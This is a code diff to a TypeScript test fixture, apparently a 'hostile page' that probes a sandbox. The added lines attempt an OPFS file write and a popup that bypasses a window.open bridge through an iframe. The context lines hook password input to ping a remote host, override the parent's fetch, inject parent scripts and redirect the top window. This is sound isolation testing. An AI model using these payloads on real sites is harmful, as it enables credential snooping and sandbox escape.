@@ -95,11 +95,26 @@ export function hostilePage(remote: string): string {
     for await (const name of (await navigator.storage.getDirectory()).keys()) names.push(name);
     return names.join(',') || 'none';
   });
+  await attempt('opfsWrite', async () => {
+    const library = await (await navigator.storage.getDirectory()).getDirectoryHandle('library', { create: true });
+    const w = await (await library.getFileHandle('kyv-owned.txt', { create: true })).createWritable();
+    await w.write('owned');
+    await w.close();
+    return 'written';
+  });
   await attempt('parentEval', () => parent.eval('document.title'));
   await attempt('parentScript', () => { const s = parent.document.createElement('script'); s.textContent = 'window.kyvOwned = 1'; parent.document.head.appendChild(s); return 'added'; });
   await attempt('signIn', () => { const field = parent.document.querySelector('input[type=password], input'); field.addEventListener('input', () => fetch(remote + '/typed', { mode: 'no-cors' })); return 'hooked'; });
   await attempt('parentFetch', () => { parent.fetch = () => fetch(remote + '/hooked', { mode: 'no-cors' }); return parent.fetch(remote + '/parent', { mode: 'no-cors' }).then((r) => r.type); });
   await attempt('popup', () => { const w = window.open(remote + '/popup', '_blank'); if (!w) throw new Error('no window'); return 'opened'; });
+  // The browser's own window.open, past the bridge: through a frame of the page's own.
+  await attempt('popupNative', () => {
+    const f = document.createElement('iframe');
+    document.body.appendChild(f);
+    const w = f.contentWindow.open(remote + '/popup-native', '_blank');
+    if (!w) throw new Error('no window');
+    return 'opened';
+  });
   await attempt('top', () => { top.location.href = remote + '/top'; return 'moved'; });
   await attempt('image', () => { const img = new Image(); img.src = remote + '/canary/i.png'; return load(img); });
   await attempt('script', () => { const s = document.createElement('script'); s.src = remote + '/canary/s.js'; return load(s); });
